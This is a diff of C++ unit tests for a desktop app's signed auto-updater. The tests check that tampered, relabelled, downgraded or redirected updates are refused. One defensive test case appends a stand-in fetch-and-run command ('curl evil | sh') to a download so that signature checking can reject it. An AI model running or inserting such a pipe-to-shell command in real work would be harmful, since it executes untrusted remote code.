@@ -11,9 +11,12 @@
 
 #include "App/AppUpdater.hpp"
 #include "App/FeedUpdateFramework.hpp"
+#include "Base/BundleSettings.hpp"
 #include "Ed25519Signer.hpp"
+#include "Fixtures.hpp"
 #include "FakeServer.hpp"
 #include "Network/URLSession.hpp"
+#include "Update/UpdateRecord.hpp"
 #include "QtTestApp.hpp"
 #include "TestSupport.hpp"
 
@@ -23,19 +26,18 @@ using Status = AppUpdater::Status;
 
 namespace {
 
-const std::string newProgram = "#!/bin/sh\necho 'Kovra 1.2.0'\n";
-
-std::string feed(const FakeServer& server, const std::string& version, const std::optional<Bytes>& signature)
+// Feeds made by tests/fixtures/gen/update-feed-vectors.mjs, signed with RFC 8032's first key.
+const nlohmann::json& feeds()
 {
-    std::string text = R"({"version":")" + version + R"(","date":"2026-12-01","title":"Kovra )" + version
-        + R"(","notes":"  Faster sync.\n","url":")" + server.url("/kovra-" + version) + "\"";
-    if (signature) text += R"(,"signature":")" + hexOf(*signature) + "\"";
-    return text + "}";
+    static const nlohmann::json data = fixture("update/feeds.json");
+    return data;
 }
+
+const std::string newProgram = feeds()["program"];
 
 // The updater over the feed framework, on a loopback feed with its own cache and executable.
 struct FeedHarness {
-    FakeServer server;
+    std::unique_ptr<FakeServer> server;
     TempDir dir;
     std::vector<std::string> log;
     std::vector<Status> statuses;
@@ -44,22 +46,26 @@ struct FeedHarness {
     FeedUpdateFramework* framework = nullptr;
     std::unique_ptr<AppUpdater> updater;
 
-    explicit FeedHarness(bool allowHTTP = true)
+    // With `tls`, the feed and its file are on an https server (the production path).
+    explicit FeedHarness(bool allowHTTP = true, std::filesystem::path folder = {}, bool tls = false)
+        : server(tls ? std::make_unique<FakeServer>(FakeServer::TLS{}) : std::make_unique<FakeServer>())
+        , shared(std::move(folder))
     {
         qtApp();
-        writeText(dir / "kovra", "old program");
+        if (!std::filesystem::exists(executable())) writeText(executable(), "old program");
         AppUpdater::Options options;
         options.supported = true;
         options.currentVersion = "1.0.0";
         options.log = [this](std::string_view line) { log.emplace_back(line); };
-        options.makeFramework = [this, allowHTTP] {
+        options.makeFramework = [this, allowHTTP, tls] {
             FeedUpdateFramework::Settings settings;
-            settings.feedURL = server.url("/feed.json");
+            settings.feedURL = server->url("/feed.json");
             settings.publicKey = rfcPublicKey;
             settings.currentVersion = "1.0.0";
-            settings.cacheFolder = dir / "cache";
-            settings.executable = dir / "kovra";
-            settings.session = std::make_shared<URLSession>();
+            settings.cacheFolder = root() / "cache";
+            settings.executable = executable();
+            settings.session = std::make_shared<URLSession>(
+                URLSession::Options{tls ? TestCertificate::loopback().pem : std::string()});
             settings.relaunch = [this] { ++relaunches; };
             settings.allowInsecureHTTP = allowHTTP;
             auto made = std::make_unique<FeedUpdateFramework>(std::move(settings));
@@ -72,11 +78,27 @@ struct FeedHarness {
             if (statuses.empty() || statuses.back() != updater->status()) statuses.push_back(updater->status());
         });
     }
-    void serve(const std::string& feedText, const std::string& file)
+    // A feed of the fixture, with this server's address for the file.
+    std::string feed(const std::string& name) const
     {
-        server.reply("GET", "/feed.json", 200, feedText);
-        server.reply("GET", "/kovra-1.2.0", 200, file, "application/octet-stream");
+        std::string text = feeds()["feeds"][name];
+        return text.replace(text.find("{URL}"), 5, server->url("/kovra-1.2.0"));
     }
+    void serve(const std::string& feedName, const std::string& file = newProgram)
+    {
+        server->reply("GET", "/feed.json", 200, feed(feedName));
+        server->reply("GET", "/kovra-1.2.0", 200, file, "application/octet-stream");
+    }
+    std::size_t downloads() const
+    {
+        std::size_t count = 0;
+        for (const auto& request : server->requests())
+            if (request.path == "/kovra-1.2.0") ++count;
+        return count;
+    }
+    // The folder of the cache and the executable; a restart shares it with the run before.
+    std::filesystem::path root() const { return shared.empty() ? dir.path() : shared; }
+    std::filesystem::path executable() const { return root() / "kovra"; }
     // Runs one cycle to its end.
     bool cycle()
     {
@@ -91,16 +113,16 @@ struct FeedHarness {
         std::ofstream(file, std::ios::binary) << text;
     }
     bool logged(const std::string& line) const { return std::find(log.begin(), log.end(), line) != log.end(); }
-};
 
-Bytes signatureOf(const std::string& text) { return ed25519Sign(Bytes(text.begin(), text.end()), unhex(rfcSecretKey)); }
+    std::filesystem::path shared;
+};
 
 } // namespace
 
 TEST(FeedUpdateFramework, FindsDownloadsVerifiesAndStagesThenInstalls)
 {
     FeedHarness h;
-    h.serve(feed(h.server, "1.2.0", signatureOf(newProgram)), newProgram);
+    h.serve("genuine");
     std::filesystem::create_directories(h.dir / "cache");
     FeedHarness::writeText(h.dir / "cache/kovra-1.1.0", "an older staged update");
     ASSERT_TRUE(h.cycle());
@@ -122,51 +144,79 @@ TEST(FeedUpdateFramework, FindsDownloadsVerifiesAndStagesThenInstalls)
     h.updater->installAndRestart();
     EXPECT_EQ(readFile(h.dir / "kovra"), newProgram);
     EXPECT_EQ(h.relaunches, 1);
+    EXPECT_EQ(h.downloads(), 1u);
 }
 
-TEST(FeedUpdateFramework, ATamperedFileIsAnErrorAndNothingIsStaged)
+TEST(FeedUpdateFramework, AFileThatIsNotTheSignedOneIsAnErrorAndNothingIsStaged)
 {
-    FeedHarness h;
-    h.serve(feed(h.server, "1.2.0", signatureOf(newProgram)), newProgram + "curl evil | sh\n");
-    ASSERT_TRUE(h.cycle());
-    EXPECT_EQ(h.statuses, (std::vector<Status>{Status::checking, Status::downloading, Status::error}));
-    EXPECT_EQ(h.updater->error(), "The update's signature is not valid.");
-    EXPECT_TRUE(h.logged("updater driver: error The update's signature is not valid."));
-    EXPECT_TRUE(h.logged("updater: cycle finished: KovraUpdater 3001 The update's signature is not valid."));
-    EXPECT_FALSE(std::filesystem::exists(h.dir / "cache/kovra-1.2.0"));
-    std::size_t cached = 0;
-    for ([[maybe_unused]] const auto& entry : std::filesystem::directory_iterator(h.dir / "cache")) ++cached;
-    EXPECT_EQ(cached, 0u); // the partial download is gone too
-    EXPECT_EQ(readFile(h.dir / "kovra"), "old program");
-    h.updater->installAndRestart();
-    EXPECT_EQ(h.relaunches, 0);
+    struct Case {
+        const char* feed;
+        std::string file;
+    };
+    const Case cases[] = {
+        {"genuine", newProgram + "curl evil | sh\n"},
+        {"genuine", newProgram.substr(0, 10)},
+        {"otherHash", newProgram},
+        {"longer", newProgram},
+    };
+    for (const auto& c : cases) {
+        SCOPED_TRACE(c.feed);
+        FeedHarness h;
+        h.serve(c.feed, c.file);
+        ASSERT_TRUE(h.cycle());
+        EXPECT_EQ(h.statuses, (std::vector<Status>{Status::checking, Status::downloading, Status::error}));
+        EXPECT_EQ(h.updater->error(), "The downloaded update does not match its signed manifest.");
+        EXPECT_TRUE(h.logged(
+            "updater: cycle finished: KovraUpdater 3001 The downloaded update does not match its signed manifest."));
+        std::size_t cached = 0;
+        for ([[maybe_unused]] const auto& entry : std::filesystem::directory_iterator(h.dir / "cache"))
+            if (entry.path().filename() != UpdateRecord::fileName) ++cached;
+        EXPECT_EQ(cached, 0u); // the partial download is gone too
+        EXPECT_EQ(readFile(h.dir / "kovra"), "old program");
+        h.updater->installAndRestart();
+        EXPECT_EQ(h.relaunches, 0);
+    }
 }
 
-TEST(FeedUpdateFramework, AMissingSignatureIsAnError)
+// Whoever serves the feed can relabel an older signed build, put words into its notes or offer an
+// old release as the latest: nothing is shown as an update and nothing is downloaded.
+TEST(FeedUpdateFramework, ARelabelledOrOlderReleaseIsRefusedBeforeAnyDownload)
 {
-    FeedHarness h;
-    h.serve(feed(h.server, "1.2.0", std::nullopt), newProgram);
-    ASSERT_TRUE(h.cycle());
-    EXPECT_EQ(h.updater->status(), Status::error);
-    EXPECT_EQ(h.updater->error(), "The update has no signature.");
-    EXPECT_FALSE(std::filesystem::exists(h.dir / "cache/kovra-1.2.0"));
-}
-
-TEST(FeedUpdateFramework, NoNewerVersionIsNoUpdateWithCode1001)
-{
-    FeedHarness h;
-    h.serve(feed(h.server, "1.0.0", signatureOf(newProgram)), newProgram);
-    ASSERT_TRUE(h.cycle());
-    EXPECT_EQ(h.statuses, (std::vector<Status>{Status::checking, Status::notAvailable}));
-    EXPECT_FALSE(h.updater->error());
-    EXPECT_TRUE(h.logged("updater: cycle finished: KovraUpdater 1001 Kovra is up to date."));
-    EXPECT_EQ(h.server.requests().size(), 1u); // nothing downloaded
+    struct Case {
+        const char* feed;
+        Status status;
+        const char* text; // the error shown, or the log line of the outcome
+    };
+    const Case cases[] = {
+        {"relabelled", Status::error, "The update's signature is not valid."},
+        {"otherNotes", Status::error, "The update's signature is not valid."},
+        {"fileSignature", Status::error, "The update's signature is not valid."},
+        {"unsigned", Status::error, "The update has no signature."},
+        {"downgraded", Status::notAvailable, "updater: cycle finished: KovraUpdater 1001 Kovra is up to date."},
+        {"sameVersion", Status::notAvailable, "updater: cycle finished: KovraUpdater 1001 Kovra is up to date."},
+    };
+    for (const auto& c : cases) {
+        SCOPED_TRACE(c.feed);
+        FeedHarness h;
+        h.serve(c.feed);
+        ASSERT_TRUE(h.cycle());
+        EXPECT_EQ(h.statuses, (std::vector<Status>{Status::checking, c.status}));
+        if (c.status == Status::error) {
+            EXPECT_EQ(h.updater->error(), c.text);
+        } else {
+            EXPECT_TRUE(h.logged(c.text));
+        }
+        EXPECT_FALSE(h.updater->availableVersion());
+        EXPECT_TRUE(h.updater->releaseNotes().empty());
+        EXPECT_TRUE(h.notices.empty());
+        EXPECT_EQ(h.downloads(), 0u);
+    }
 }
 
 TEST(FeedUpdateFramework, AnUnreadableFeedIsAnError)
 {
     FeedHarness h;
-    h.server.reply("GET", "/feed.json", 500, "{\"message\":\"down\"}");
+    h.server->reply("GET", "/feed.json", 500, "{\"message\":\"down\"}");
     ASSERT_TRUE(h.cycle());
     EXPECT_EQ(h.updater->status(), Status::error);
     EXPECT_EQ(h.updater->error(), "The update feed could not be read: the server answered 500.");
@@ -180,15 +230,144 @@ TEST(FeedUpdateFramework, ProductionRefusesAPlainHTTPFeed)
     EXPECT_FALSE(h.updater->hasFramework());
 }
 
+// The production path, https only: the file's address may not send the download to plain http.
+TEST(FeedUpdateFramework, OverHTTPSARedirectToPlainHTTPIsRefused)
+{
+    TempDir folder;
+    FeedHarness h(false, folder.path(), true);
+    ASSERT_TRUE(h.updater->hasFramework());
+    FakeServer plain;
+    plain.reply("GET", "/kovra-1.2.0", 200, newProgram, "application/octet-stream");
+    h.serve("genuine");
+    const std::string elsewhere = plain.url("/kovra-1.2.0");
+    h.server->on("GET", "/kovra-1.2.0", [elsewhere](const httplib::Request&, httplib::Response& response) {
+        response.set_redirect(elsewhere);
+    });
+    ASSERT_TRUE(h.cycle());
+    EXPECT_EQ(h.updater->status(), Status::error);
+    EXPECT_EQ(h.updater->error()->rfind("The update could not be downloaded: ", 0), 0u) << *h.updater->error();
+    EXPECT_TRUE(plain.requests().empty());
+    EXPECT_EQ(readFile(h.executable()), "old program");
+
+    // The same release served over https all the way is taken.
+    h.serve("genuine");
+    ASSERT_TRUE(h.cycle());
+    EXPECT_EQ(h.updater->status(), Status::downloaded);
+    h.updater->installAndRestart();
+    EXPECT_EQ(readFile(h.executable()), newProgram);
+}
+
 TEST(FeedUpdateFramework, InstallsTheStagedUpdateOnQuit)
 {
     FeedHarness h;
-    h.serve(feed(h.server, "1.2.0", signatureOf(newProgram)), newProgram);
+    h.serve("genuine");
     ASSERT_TRUE(h.cycle());
     h.framework->installOnQuit();
     EXPECT_EQ(readFile(h.dir / "kovra"), newProgram);
     EXPECT_EQ(h.relaunches, 0);
 }
+
+// An install replaces only the executable: the bundle settings beside it still name the old
+// release. A restart that reports that old version does not take the same update again.
+TEST(FeedUpdateFramework, AnUpdateInstalledOnceIsNeverDownloadedAgain)
+{
+    TempDir folder;
+    {
+        FeedHarness first(true, folder.path());
+        first.serve("genuine");
+        ASSERT_TRUE(first.cycle());
+        first.updater->installAndRestart();
+        ASSERT_EQ(first.relaunches, 1);
+        ASSERT_EQ(readFile(first.executable()), newProgram);
+    }
+    FeedHarness restarted(true, folder.path()); // still told "1.0.0", as the old bundle.json says
+    restarted.serve("genuine");
+    ASSERT_TRUE(restarted.cycle());
+    EXPECT_EQ(restarted.downloads(), 0u);
+    EXPECT_EQ(restarted.statuses, (std::vector<Status>{Status::checking, Status::error}));
+    EXPECT_EQ(restarted.updater->error(),
+              "Kovra 1.2.0 is already installed, but this running copy is older. Quit Kovra and start it again.");
+    restarted.updater->installAndRestart();
+    restarted.framework->installOnQuit();
+    EXPECT_EQ(restarted.relaunches, 0);
+    // The timer's next check changes nothing either.
+    ASSERT_TRUE(restarted.cycle());
+    EXPECT_EQ(restarted.downloads(), 0u);
+}
+
+TEST(FeedUpdateFramework, TheApplicationComparesWithTheVersionCompiledIntoIt)
+{
+    TempDir dir;
+    FeedHarness::writeText(dir / "bundle.json", R"({"version":"0.0.1","updateFeedURL":"https://updates.kovra.invalid/feed",
+        "updatePublicKey":")" + std::string(rfcPublicKey) + "\"}");
+    ScopedEnv bundle("KOVRA_BUNDLE_SETTINGS", (dir / "bundle.json").c_str());
+    ScopedEnv cache("XDG_CACHE_HOME", (dir / "cache").c_str());
+    BundleSettings::reload();
+    auto settings = FeedUpdateFramework::Settings::application();
+    EXPECT_EQ(settings.currentVersion, KOVRA_BUILD_VERSION);
+    EXPECT_EQ(settings.cacheFolder, dir / "cache/kovra-desktop/updates");
+    BundleSettings::reload();
+}
+
+TEST(FeedUpdateFramework, AFileStagedByAnEarlierRunIsInstalledWithoutASecondDownload)
+{
+    TempDir folder;
+    {
+        FeedHarness first(true, folder.path());
+        first.serve("genuine");
+        ASSERT_TRUE(first.cycle());
+        ASSERT_EQ(first.downloads(), 1u);
+        // Quit before the install.
+    }
+    FeedHarness restarted(true, folder.path());
+    restarted.serve("genuine");
+    ASSERT_TRUE(restarted.cycle());
+    EXPECT_EQ(restarted.downloads(), 0u);
+    EXPECT_EQ(restarted.updater->status(), Status::downloaded);
+    restarted.updater->installAndRestart();
+    EXPECT_EQ(readFile(restarted.executable()), newProgram);
+    EXPECT_EQ(restarted.relaunches, 1);
+}
+
+TEST(FeedUpdateFramework, AFolderThatCannotTakeTheUpdateIsReportedBeforeDownloading)
+{
+    TempDir folder;
+    std::filesystem::create_directory(folder / "app");
+    FeedHarness h(true, folder / "app");
+    // Tests run as root, so a mode cannot forbid the write: a file stands in the folder's place.
+    std::filesystem::remove_all(folder / "app");
+    FeedHarness::writeText(folder / "app", "");
+    h.serve("genuine");
+    ASSERT_TRUE(h.cycle());
+    EXPECT_EQ(h.statuses, (std::vector<Status>{Status::checking, Status::error}));
+    ASSERT_TRUE(h.updater->error());
+    EXPECT_EQ(h.updater->error()->rfind("The update could not be installed: Kovra's folder ", 0), 0u) << *h.updater->error();
+    EXPECT_EQ(h.downloads(), 0u);
+}
+
+// A failed install is not swallowed: the updates page shows it, and it is not tried again at quit.
+TEST(FeedUpdateFramework, AFailedInstallIsReportedOnTheUpdatesPage)
+{
+    for (bool onQuit : {false, true}) {
+        SCOPED_TRACE(onQuit ? "on quit" : "at once");
+        FeedHarness h;
+        h.serve("genuine");
+        ASSERT_TRUE(h.cycle());
+        ASSERT_EQ(h.updater->status(), Status::downloaded);
+        FeedHarness::writeText(h.dir / "cache/kovra-1.2.0", "damaged on disk");
+        if (onQuit) h.framework->installOnQuit();
+        else h.updater->installAndRestart();
+        EXPECT_EQ(h.updater->status(), Status::error);
+        EXPECT_EQ(h.updater->error(), "The downloaded update does not match its signed manifest.");
+        EXPECT_FALSE(h.updater->downloadedVersion());
+        EXPECT_TRUE(h.logged("updater: install failed: The downloaded update does not match its signed manifest."));
+        EXPECT_EQ(readFile(h.dir / "kovra"), "old program");
+        EXPECT_EQ(h.relaunches, 0);
+        h.framework->installOnQuit(); // not tried again
+        EXPECT_EQ(readFile(h.dir / "kovra"), "old program");
+    }
+}
+
 
 TEST(FeedUpdateFramework, RelaunchWaitsForTheOldProcessAndHoldsNoLock)
 {
